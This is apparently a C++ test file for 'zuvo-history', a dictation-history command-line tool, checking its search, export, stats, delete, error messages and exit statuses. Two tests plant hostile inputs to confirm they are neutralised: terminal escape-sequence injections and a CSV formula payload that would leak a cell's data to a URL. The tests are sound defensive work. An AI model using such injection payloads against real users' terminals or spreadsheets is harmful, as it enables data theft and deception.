// zuvo-history: its commands, output formats and exit statuses against a real store file.
#include <SQLiteCpp/SQLiteCpp.h>
#include <gmock/gmock.h>
#include <sys/wait.h>

#include <unistd.h>

#include <algorithm>
#include <cstdio>
#include <fstream>
#include <functional>
#include <sstream>

#include "app/history_cli.h"
#include "store/database.h"
#include "test_util.h"

namespace zuvo::test {
namespace {

namespace fs = std::filesystem;
using ::testing::HasSubstr;

// Calls run_history in-process with an argument list and two string streams, then compares the
// exit status and both texts with literals. The fixture fills a fresh temporary store with four
// phrases at fixed times, so ids, order and timestamps can be spelled out in the expectations.
// Status 0 stands for success, 1 for nothing found and 2 for a usage error or an unusable store.
// The last test launches the built executable instead, while a second connection has a write
// transaction open.
struct Outcome {
    int status;
    std::string out, err;
    bool operator==(const Outcome&) const = default;
};

class HistoryCli : public ::testing::Test {
protected:
    HistoryCli() {
        // The connection is local to the constructor, so it is closed before a test opens the
        // store by path. The tests count on the save order giving ids 1 to 4.
        Database db(store);
        auto at = [](int day, int hour) { return local_time(2026, 6, day, hour, 0, 0); };
        db.save_speech_at("Ship the release, then \"celebrate\"", {"Mail", "Terminal"}, at(13, 9));
        db.save_speech_at("release notes | # draft", {"Code"}, at(14, 10));
        db.save_speech_at("日本語 release", {"Code"}, at(14, 11));
        db.save_speech_at("lunch", {}, at(14, 12));
    }
    Outcome run(std::vector<std::string> args) {
        std::ostringstream out, err;
        int status = run_history(args, out, err, store);
        return {status, out.str(), err.str()};
    }
    // Must stay above store: members are initialised in declaration order, and store's path is
    // built from dir.
    TempDir dir;
    fs::path store = dir / "zuvo.db";
};

TEST_F(HistoryCli, SearchFindsNewestFirstAndNarrows) {
    auto r = run({"search", "release"});
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.out,
              "3  2026-06-14 11:00:00  Code  日本語 release\n"
              "2  2026-06-14 10:00:00  Code  release notes | # draft\n"
              "1  2026-06-13 09:00:00  Mail, Terminal  Ship the release, then \"celebrate\"\n");
    // Position 0 means rows 3 and 2 were filtered out. Terminal is the second of row 1's two
    // applications, so the filter has to look at the whole list.
    EXPECT_EQ(run({"search", "release", "--app", "Terminal"}).out.find("1  2026-06-13"), 0u);
    // The expected size is the full listing minus its last row, so rows 3 and 2 remain. Using one
    // day for both ends shows that --to includes that whole day, and both option spellings are
    // tried.
    EXPECT_EQ(run({"search", "release", "--from", "2026-06-14", "--to=2026-06-14", "--app=Code"}).out.size(),
              r.out.size() - r.out.substr(r.out.rfind("1  ")).size());
    EXPECT_EQ(run({"search", "日本語"}).status, 0);
    // Query syntax in the words is searched as text: nothing holds these words.
    for (std::vector<std::string> words : {std::vector<std::string>{"release", "OR", "lunch"},
                                           {"NEAR(release", "lunch)"}, {"\"release\"", "-lunch"}, {"rel*"}}) {
        // Read as an operator, "release OR lunch" would match all four phrases; as plain words it
        // matches none. The command goes in front, so words[1] is the first search word.
        words.insert(words.begin(), "search");
        auto none = run(words);
        EXPECT_EQ(none.status, 1) << words[1] << none.err;
        EXPECT_EQ(none.out, "");
    }
    // A field holding a comma or a quote is quoted, with inner quotes doubled, and rows end in
    // CRLF.
    auto csv = run({"search", "celebrate", "--format", "csv"});
    EXPECT_EQ(csv.out, "id,time,applications,text\r\n"
                       "1,2026-06-13 09:00:00,\"Mail, Terminal\",\"Ship the release, then \"\"celebrate\"\"\"\r\n");
    EXPECT_THAT(run({"search", "lunch", "--format", "json"}).out, HasSubstr("\"text\": \"lunch\""));
}

// A reading command writes nothing, not even the index an older store lacks: it searches an index
// of its own, and the file stays as it was, byte for byte.
TEST_F(HistoryCli, SearchOnAStoreFromBeforeTheIndexFindsEveryPhraseAndWritesNothing) {
    {
        SQLite::Database c(store.string(), SQLite::OPEN_READWRITE);
        for (const char* t : {"speech_log", "tasks", "actions"}) {
            for (const char* k : {"insert", "delete", "update"})
                c.exec(std::string("DROP TRIGGER ") + t + "_fts_" + k);
            c.exec(std::string("DROP TABLE ") + t + "_fts");
        }
        c.exec("DROP TABLE search_index_progress");
        c.exec("PRAGMA journal_mode = DELETE");  // every change is in the file itself
    }
    const std::string before = read_file(store);
    for (int round = 0; round < 2; ++round) {
        auto r = run({"search", "release"});
        EXPECT_EQ(r.status, 0) << r.err;
        EXPECT_THAT(r.err, HasSubstr("searching 4 stored phrases without it"));
        EXPECT_EQ(std::count(r.out.begin(), r.out.end(), '\n'), 3) << r.out;
        EXPECT_EQ(run({"search", "release", "--from", "2026-06-14", "--to", "2026-06-14"}).out,
                  "3  2026-06-14 11:00:00  Code  日本語 release\n"
                  "2  2026-06-14 10:00:00  Code  release notes | # draft\n");
    }
    EXPECT_EQ(run({"stats"}).status, 0);
    EXPECT_EQ(run({"export", "--date", "2026-06-14"}).status, 0);
    EXPECT_TRUE(read_file(store) == before);
    EXPECT_FALSE(fs::exists(store.string() + "-wal"));
}

// Files that are not Zuvo stores: refused with one sentence, and left as they were (no
// write-ahead log switched on, no table added or altered), whatever the command.
TEST_F(HistoryCli, AFileThatIsNotAStoreIsRefusedAndLeftAsItIs) {
    struct Case {
        const char* name;
        std::function<void(const fs::path&)> make;
        std::string reason;
    };
    auto sql = [](std::string statements) {
        return [statements](const fs::path& p) {
            SQLite::Database c(p.string(), SQLite::OPEN_READWRITE | SQLite::OPEN_CREATE);
            c.exec(statements);
        };
    };
    const std::vector<Case> cases = {
        {"bookmarks.db", sql("CREATE TABLE bookmarks (id INTEGER PRIMARY KEY, url TEXT);"
                             "INSERT INTO bookmarks (url) VALUES ('http://a')"),
         "it has no table of phrases"},
        {"other.db", sql("CREATE TABLE speech_log (id INTEGER PRIMARY KEY, foo TEXT); INSERT INTO speech_log (foo) "
                         "VALUES ('release')"),
         "its table of phrases has no column speech_text"},
        {"empty.db", [](const fs::path& p) { write_file(p, ""); }, "it has no table of phrases"},
        {"text.txt", [](const fs::path& p) { write_file(p, std::string(8192, 'x')); }, "file is not a database"},
    };
    const std::vector<std::vector<std::string>> commands = {
        {"search", "release"}, {"export", "--date", "2026-06-14"}, {"stats"}, {"delete", "1"}};
    for (const auto& c : cases) {
        const fs::path file = dir / c.name;
        c.make(file);
        const std::string before = read_file(file);
        for (auto args : commands) {
            args.push_back("--db=" + file.string());
            auto r = run(args);
            EXPECT_EQ(r.status, 2) << c.name << " " << args[0];
            EXPECT_EQ(r.err, "zuvo-history: '" + file.string() + "' is not a Zuvo store (" + c.reason +
                                 "); it was left as it is.\n")
                << args[0];
            EXPECT_EQ(r.out, "");
            EXPECT_TRUE(read_file(file) == before) << c.name << " " << args[0];
            EXPECT_FALSE(fs::exists(file.string() + "-wal")) << c.name;
        }
    }
}

// Names of applications come from other programs (any X client picks its own): what reaches the
// terminal holds no control sequence, C1 controls and bidirectional overrides included.
TEST_F(HistoryCli, TextOutputCarriesNoTerminalControls) {
    Database(store).save_speech_at("evil \xc2\x9b" "31m red \xe2\x80\xae" "txt.exe \x1b[2J", {"evil\x1b]0;PWNED\x07\x1b[2J"},
                                   local_time(2026, 6, 15, 9, 0, 0));
    for (std::vector<std::string> args : {std::vector<std::string>{"stats"}, {"search", "evil"},
                                          {"export", "--date", "2026-06-15", "--format", "text"}}) {
        auto r = run(args);
        EXPECT_EQ(r.status, 0) << args[0] << r.err;
        for (const char* control : {"\x1b", "\x07", "\xc2\x9b", "\xe2\x80\xae"})
            EXPECT_EQ(r.out.find(control), std::string::npos) << args[0] << ": " << r.out;
        EXPECT_THAT(r.out, HasSubstr("evil ]0;PWNED  [2J")) << args[0];
    }
}

// A spreadsheet opening the CSV shows stored text as text: a cell that would start a formula
// starts with a quote instead.
TEST_F(HistoryCli, CsvCellsNeverStartAFormula) {
    Database(store).save_speech_at("=HYPERLINK(\"http://127.0.0.1:9/leak?\"&C2,\"Click for details\")", {"=1+2"},
                                   local_time(2026, 6, 15, 9, 0, 0));
    auto r = run({"search", "click", "details", "--format", "csv"});
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.out, "id,time,applications,text\r\n"
                     "5,2026-06-15 09:00:00,'=1+2,\"'=HYPERLINK(\"\"http://127.0.0.1:9/leak?\"\"&C2,\"\"Click for "
                     "details\"\")\"\r\n");
    EXPECT_THAT(run({"--help"}).out, HasSubstr("leading '"));
}

// A full disk, or any output that refuses a write, ends with status 2 and a sentence: a cut
// export is never taken for a whole one.
TEST_F(HistoryCli, OutputThatCannotBeWrittenEndsWithAnError) {
    const std::vector<std::vector<std::string>> commands = {
        {"search", "release"},
        {"search", "release", "--format", "json"},
        {"export", "--date", "2026-06-14", "--format", "csv"},
        {"export", "--date", "2026-06-14"},
        {"stats"},
        {"--help"},
    };
    for (const auto& args : commands) {
        std::ofstream full("/dev/full");
        std::ostringstream err;
        EXPECT_EQ(run_history(args, full, err, store), 2) << args[0];
        if (args[0] != "--help") {
            EXPECT_THAT(err.str(), HasSubstr("the output could not be written (No space left"));
        }
    }
    // The program itself, its standard output on a full disk.
    for (const char* args : {" search release", " export --date 2026-06-14 --format csv"}) {
        const std::string cmd =
            std::string(ZUVO_HISTORY_EXE) + args + " --db '" + store.string() + "' 2>&1 >/dev/full";
        FILE* p = popen(cmd.c_str(), "r");
        ASSERT_NE(p, nullptr);
        std::string out;
        char buf[4096];
        while (size_t n = fread(buf, 1, sizeof buf, p)) out.append(buf, n);
        const int status = pclose(p);
        EXPECT_EQ(WEXITSTATUS(status), 2) << args << out;
        EXPECT_THAT(out, HasSubstr("the output could not be written (No space left on device)"));
    }
}

// A store in a folder that may not be written has no room for the write-ahead log's files; it
// is searched all the same, and only delete says it cannot change it.
TEST_F(HistoryCli, AStoreInAReadOnlyFolderIsSearchable) {
    const fs::path folder = dir / "ro";
    fs::create_directory(folder);
    const fs::path file = folder / "zuvo.db";
    fs::copy_file(store, file);
    fs::permissions(dir.path(), fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
                                    fs::perms::others_read | fs::perms::others_exec);
    fs::permissions(file, fs::perms::owner_read | fs::perms::group_read | fs::perms::others_read);
    fs::permissions(folder, fs::perms::owner_read | fs::perms::owner_exec | fs::perms::group_read |
                                fs::perms::group_exec | fs::perms::others_read | fs::perms::others_exec);
    auto in_folder = [&](std::vector<std::string> args, std::string expected, int expected_status) {
        args.push_back("--db=" + file.string());
        auto body = [&] {
            std::ostringstream out, err;
            const int status = run_history(args, out, err, file);
            return status == expected_status && out.str().find(expected) != std::string::npos &&
                           (expected_status != 2 || err.str().find("cannot be changed") != std::string::npos)
                       ? 0
                       : 100 + status;
        };
        // Root may write anywhere: the folder is read-only only for an ordinary user.
        if (::geteuid() == 0) {
            auto user = unprivileged_user();
            if (!user) return -1;
            return run_as(*user, body);
        }
        return body();
    };
    EXPECT_EQ(in_folder({"search", "release"}, "日本語 release", 0), 0);
    EXPECT_EQ(in_folder({"stats"}, "2026-06-14", 0), 0);
    EXPECT_EQ(in_folder({"export", "--date", "2026-06-14"}, "release notes", 0), 0);
    EXPECT_EQ(in_folder({"delete", "2"}, "", 2), 0);
    fs::permissions(folder, fs::perms::owner_all);
}

// The home folder matters only for finding the default store: --help and --db work without a
// usable one, and without --db the reason is said (status 2), never an abort.
TEST_F(HistoryCli, AnUnusableHomeIsReportedAndNeededOnlyForTheDefaultStore) {
    // A packaged run (a bin folder beside share/zuvo), where the store lies below the home folder.
    const fs::path prefix = dir / "prefix";
    fs::create_directories(prefix / "bin");
    fs::create_directories(prefix / "share" / "zuvo");
    const fs::path exe = prefix / "bin" / "zuvo-history";
    fs::copy_file(ZUVO_HISTORY_EXE, exe);
    auto run_program = [&](const std::string& home, const std::string& args) {
        const std::string cmd = "HOME='" + home + "' '" + exe.string() + "' " + args + " 2>&1";
        FILE* p = popen(cmd.c_str(), "r");
        std::string out;
        char buf[4096];
        while (size_t n = fread(buf, 1, sizeof buf, p)) out.append(buf, n);
        const int status = pclose(p);
        return Outcome{WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status), out, ""};
    };
    const std::vector<std::pair<std::string, std::string>> homes = {
        {"", "is empty"}, {"relative/dir", "is not an absolute path"}, {"/nonexistent", "does not exist"}};
    for (const auto& [home, reason] : homes) {
        auto help = run_program(home, "--help");
        EXPECT_EQ(help.status, 0) << home;
        EXPECT_THAT(help.out, HasSubstr("zuvo-history COMMAND"));
        auto stats = run_program(home, "stats");
        EXPECT_EQ(stats.status, 2) << home << stats.out;
        EXPECT_THAT(stats.out, HasSubstr(reason));
        EXPECT_THAT(stats.out, HasSubstr("--db FILE"));
        auto with_db = run_program(home, "stats --db '" + store.string() + "'");
        EXPECT_EQ(with_db.status, 0) << home << with_db.out;
    }
}

TEST_F(HistoryCli, SearchTakesAtMost32Words) {
    std::vector<std::string> args = {"search"};
    for (int i = 0; i < 32; ++i) args.push_back("release");
    EXPECT_EQ(run(args).status, 0);
    args.push_back("release");
    auto r = run(args);
    EXPECT_EQ(r.status, 2);
    EXPECT_THAT(r.err, HasSubstr("a search takes at most 32 words"));
}

TEST_F(HistoryCli, ExportDeleteAndStats) {
    auto md = run({"export", "--date", "2026-06-14"});
    EXPECT_EQ(md.status, 0);
    EXPECT_EQ(md.out,
              "# Dictation 2026-06-14\n\n| id | time | applications | text |\n| --- | --- | --- | --- |\n"
              "| 2 | 2026-06-14 10:00:00 | Code | release notes \\| \\# draft |\n"
              "| 3 | 2026-06-14 11:00:00 | Code | 日本語 release |\n"
              "| 4 | 2026-06-14 12:00:00 |  | lunch |\n");
    EXPECT_EQ(run({"export", "--date", "2026-06-01", "--format", "csv"}),
              (Outcome{1, "id,time,applications,text\r\n", "No phrases are stored on 2026-06-01.\n"}));
    // Without a day: every phrase, or those of a range of days.
    auto all = run({"export", "--format", "text"});
    EXPECT_EQ(all.status, 0);
    EXPECT_EQ(std::count(all.out.begin(), all.out.end(), '\n'), 4 + 2) << all.out;  // a title line and a blank one
    EXPECT_THAT(all.out, HasSubstr("Dictation\n"));
    auto range = run({"export", "--from", "2026-06-14", "--to", "2026-06-30", "--format", "csv"});
    EXPECT_EQ(range.out, "id,time,applications,text\r\n2,2026-06-14 10:00:00,Code,release notes | # draft\r\n"
                         "3,2026-06-14 11:00:00,Code,日本語 release\r\n4,2026-06-14 12:00:00,,lunch\r\n");
    EXPECT_THAT(run({"export", "--to", "2026-06-13"}).out, HasSubstr("# Dictation until 2026-06-13\n"));

    EXPECT_EQ(run({"delete", "2"}).status, 0);
    auto again = run({"delete", "2"});
    EXPECT_EQ(again.status, 1);
    EXPECT_EQ(again.err, "No phrase with id 2.\n");
    EXPECT_EQ(run({"search", "draft"}).status, 1);

    EXPECT_EQ(run({"stats"}).out, "2026-06-13\n  1\tMail\n  1\tTerminal\n2026-06-14\n  1\t(none)\n  1\tCode\n");
}

TEST_F(HistoryCli, UsageErrorsAndUnusableStoresExitWithTwoAndSayWhy) {
    struct Case {
        std::vector<std::string> args;
        std::string message;
    };
    const std::vector<Case> cases = {
        {{}, "no command given"},
        {{"find", "x"}, "unknown command 'find'"},
        {{"search"}, "search needs at least one word"},
        {{"search", "\"*()"}, "search needs at least one word"},
        {{"search", "x", "--from", "14.06.2026"}, "--from takes a day as YYYY-MM-DD"},
        {{"search", "x", "--to", "2026-02-30"}, "--to takes a day as YYYY-MM-DD"},
        {{"search", "x", "--format", "markdown"}, "--format does not take 'markdown'"},
        {{"search", "x", "--app"}, "--app needs a value"},
        {{"search", "x", "--date", "2026-06-14"}, "'--date' is not an option of search"},
        {{"export", "--date", "2026-06-14", "--from", "2026-06-01"}, "either --date or --from and --to"},
        {{"--bogus", "search", "x"}, "unknown option '--bogus' (see zuvo-history --help)"},
        {{"delete", "abc"}, "'abc' is not a phrase id"},
        {{"delete"}, "delete takes one phrase id"},
    };
    for (const auto& c : cases) {
        auto r = run(c.args);
        EXPECT_EQ(r.status, 2) << c.message;
        EXPECT_THAT(r.err, HasSubstr(c.message));
        EXPECT_EQ(r.out, "");
    }
    EXPECT_EQ(run({"search", "--", "--from"}).status, 1);  // after "--" every word is searched

    auto missing = run({"stats", "--db", (dir / "none.db").string()});
    EXPECT_EQ(missing.status, 2);
    EXPECT_THAT(missing.err, HasSubstr((dir / "none.db").string()));
    write_file(dir / "junk.db", std::string(8192, 'x'));
    auto junk = run({"search", "x", "--db", (dir / "junk.db").string()});
    EXPECT_EQ(junk.status, 2);
    EXPECT_THAT(junk.err, HasSubstr("junk.db"));

    auto help = run({"--help"});
    EXPECT_EQ(help.status, 0);
    EXPECT_THAT(help.out, HasSubstr("zuvo-history COMMAND"));
}

// The program as a script runs it: what each stream carries and the exit status. Standard output
// holds only results; everything said to the user goes to standard error, in one line.
TEST_F(HistoryCli, StreamsAndExitStatusesOfTheProgram) {
    Database(store).save_speech_at("the quarterly figures", {"Calc"}, local_time(2026, 6, 15, 9, 30, 5, 123456));
    // A packaged copy with a home of its own that holds no store yet.
    const fs::path prefix = dir / "prefix", home = dir / "home";
    fs::create_directories(prefix / "bin");
    fs::create_directories(prefix / "share" / "zuvo");
    fs::create_directories(home);
    const fs::path exe = prefix / "bin" / "zuvo-history";
    fs::copy_file(ZUVO_HISTORY_EXE, exe);
    auto program = [&](const std::string& args) {
        const std::string cmd = "HOME='" + home.string() + "' '" + exe.string() + "' " + args + " >'" +
                                (dir / "out").string() + "' 2>'" + (dir / "err").string() + "'";
        const int status = std::system(cmd.c_str());
        return Outcome{WIFEXITED(status) ? WEXITSTATUS(status) : -1, read_file(dir / "out"), read_file(dir / "err")};
    };
    const std::string db = " --db '" + store.string() + "'";
    const std::string usage_hint = " (see zuvo-history --help)\n";
    struct Case {
        std::string args;
        int status;
        std::string out, err;  // exact, or with "*" at the end: the start
    };
    const std::vector<Case> cases = {
        {"--version", 0, "zuvo-history " ZUVO_VERSION "\n", ""},
        {"--help", 0, "Usage: zuvo-history COMMAND*", ""},
        {"--frobnicate", 2, "", "zuvo-history: unknown option '--frobnicate'" + usage_hint},
        {"search figures --colour" + db, 2, "", "zuvo-history: '--colour' is not an option of search" + usage_hint},
        {"search figures" + db, 0, "5  2026-06-15 09:30:05  Calc  the quarterly figures\n", ""},
        {"search figures --format csv" + db, 0, "id,time,applications,text\r\n5,2026-06-15 09:30:05.123456,Calc,the quarterly figures\r\n", ""},
        {"search nowhere --app Calc" + db, 1, "", "No phrases match \"nowhere\" with Calc open.\n"},
        {"stats", 1, "",
         "zuvo-history: no phrases are stored yet: there is no store at '" + (home / ".zuvo/zuvo.db").string() +
             "' (zuvo and zuvo-dictate make it when they store their first phrase).\n"},
        {"stats --db '" + (dir / "none.db").string() + "'", 2, "",
         "zuvo-history: there is no store file '" + (dir / "none.db").string() + "'.\n"},
    };
    for (const auto& c : cases) {
        const Outcome r = program(c.args);
        EXPECT_EQ(r.status, c.status) << c.args << "\n" << r.err;
        if (!c.out.empty() && c.out.back() == '*')
            EXPECT_EQ(r.out.rfind(c.out.substr(0, c.out.size() - 1), 0), 0u) << c.args << "\n" << r.out;
        else
            EXPECT_EQ(r.out, c.out) << c.args;
        EXPECT_EQ(r.err, c.err) << c.args;
    }
    // Looking for the default store made nothing.
    EXPECT_TRUE(fs::is_empty(home));
}

// The installed program as a terminal user runs it, while another connection holds the store's
// write lock (zuvo saving a phrase): reading goes on.
TEST_F(HistoryCli, ProgramReadsWhileTheStoreIsBeingWritten) {
    SQLite::Database writer(store.string(), SQLite::OPEN_READWRITE);
    // IMMEDIATE takes the write lock at once instead of at the first write.
    writer.exec("BEGIN IMMEDIATE");
    writer.exec("INSERT INTO speech_log (speech_text) VALUES ('release pending')");
    // popen reads only standard output, so errors are merged into it and show up in the failure
    // message.
    const std::string cmd = std::string(ZUVO_HISTORY_EXE) + " search release --db '" + store.string() + "' 2>&1";
    FILE* p = popen(cmd.c_str(), "r");
    ASSERT_NE(p, nullptr);
    std::string out;
    char buf[4096];
    while (size_t n = fread(buf, 1, sizeof buf, p)) out.append(buf, n);
    const int status = pclose(p);
    // Committed only after pclose, so the program's whole run falls inside the open transaction
    // and must not see the pending row.
    writer.exec("COMMIT");
    EXPECT_EQ(WEXITSTATUS(status), 0) << out;
    EXPECT_THAT(out, HasSubstr("日本語 release"));
    EXPECT_THAT(out, ::testing::Not(HasSubstr("pending")));
}

}  // namespace
}  // namespace zuvo::test
